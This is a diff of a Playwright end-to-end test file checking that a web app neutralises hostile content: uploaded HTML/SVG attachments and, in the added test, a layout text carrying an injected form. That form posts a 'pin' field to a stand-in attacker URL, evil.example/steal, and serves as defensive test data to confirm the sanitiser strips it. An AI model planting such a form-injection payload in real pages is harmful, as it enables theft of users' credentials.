@@ -2,6 +2,9 @@
 // the app's own origin: opened, framed or embedded, it runs no script with the session there.
 import type { Page } from '@playwright/test';
 import { test, expect } from './fixtures';
+import { signInByLabels } from './support/login-dialog';
+import { goTo } from './support/screens';
+import { putLayouts } from './support/layouts';
 
 const DOC = 'e2e-hostile-attachment';
 /** What the uploaded files try: leave a mark in the app origin's storage and in the opener. */
@@ -58,4 +61,18 @@ test('an uploaded HTML or SVG attachment runs no script on the app\'s origin', a
   expect((await download).suggestedFilename()).toBeTruthy();
   await opened.close();
   expect(await marks(page)).toEqual([null, null]);
+});
+
+test('a layout text shown as HTML loses its form in the browser: what is typed there can be posted nowhere', async ({ page, demo, docServerUrl }) => {
+  const text = '<b>Nota</b><form action="https://evil.example/steal" method="post"><input name="pin" class="stolen-pin"><button>Enviar</button></form>';
+  await putLayouts(docServerUrl, demo.companyDb, [
+    { _id: 'appcontent::crm.hostileform.index', type: 'static-container', title: 'Form', items: { text: { type: 'paragraph', text } } },
+  ]);
+  await signInByLabels(page, demo);
+  await goTo(page, '/crm/hostileform/');
+  // DOMPurify serves the browser (the unit tests' DOM takes the allow-list copy): its own set-up drops the form.
+  const paragraph = page.locator('main#content p.paragraph');
+  await expect(paragraph.locator('b')).toHaveText('Nota', { timeout: 30_000 });
+  await expect(page.locator('main#content form')).toHaveCount(0);
+  await expect(paragraph.locator('input.stolen-pin')).toHaveCount(1);
 });
